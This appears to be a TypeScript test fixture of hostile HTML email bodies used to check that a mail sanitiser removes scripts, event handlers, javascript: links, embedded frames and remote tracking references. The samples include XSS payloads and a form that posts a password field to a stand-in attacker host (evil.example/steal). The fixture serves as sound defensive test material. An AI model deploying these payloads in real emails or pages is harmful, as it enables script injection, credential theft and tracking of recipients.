/**
 * Bodies of mails written to attack the reader. `blocked` is how many remote references the
 * sanitiser must take out while images are not allowed.
 */
export const HOSTILE_MAILS: readonly { name: string; html: string; blocked: number }[] = [
  { name: 'script element', html: '<p>hi</p><script>window.parent.pwned = 1</script>', blocked: 0 },
  { name: 'event handlers', html: '<img src="data:image/png;base64,AAAA" onerror="alert(1)"><div onclick="alert(2)" onmouseover="x()">x</div>', blocked: 0 },
  { name: 'javascript links', html: '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(2)">b</a><a href="data:text/html,<script>x</script>">c</a><a href="vbscript:x">d</a>', blocked: 0 },
  { name: 'form that posts elsewhere', html: '<form action="https://evil.example/steal"><input name="pw"><button formaction="https://evil.example/">go</button><textarea>t</textarea><select><option>o</option></select></form>', blocked: 0 },
  { name: 'embedded documents', html: '<iframe src="https://evil.example/"></iframe><frame src="x"><object data="x.swf"></object><embed src="x.swf">', blocked: 0 },
  { name: 'svg and math', html: '<svg><script>alert(1)</script><image href="https://evil.example/t.png"/></svg><math><mi xlink:href="javascript:alert(1)">x</mi></math>', blocked: 0 },
  { name: 'head tricks', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/">', blocked: 0 },
  { name: 'remote image and tracking pixel', html: '<img src="https://tracker.example/p.gif" width="1"><img src="HTTP://tracker.example/q.gif"><img src="  //tracker.example/r.gif">', blocked: 3 },
  { name: 'srcset of any kind', html: '<img srcset="data:image/png;base64,AAAA 1x">', blocked: 1 },
  { name: 'table background and video poster', html: '<table background="https://tracker.example/bg.png"><tr><td>x</td></tr></table><video poster="https://tracker.example/p.jpg"></video>', blocked: 2 },
  { name: 'inline style url', html: '<div style="background:url(https://tracker.example/a.png); color: red">x</div><p style="background-image: url(\'//t.example/b\')">y</p>', blocked: 2 },
  { name: 'style element with url and import', html: '<style>@import url(https://evil.example/a.css); @import "https://evil.example/b.css"; body { background: url("https://tracker.example/bg.png") }</style><p>x</p>', blocked: 1 },
  { name: 'data attributes and ping', html: '<a href="https://ok.example/" ping="https://tracker.example/ping" data-track="1">link</a><div data-x="y">d</div>', blocked: 0 },
  { name: 'data image only', html: '<p><img src="data:image/png;base64,iVBORw0KGgo=" alt="pic"></p>', blocked: 0 },
];
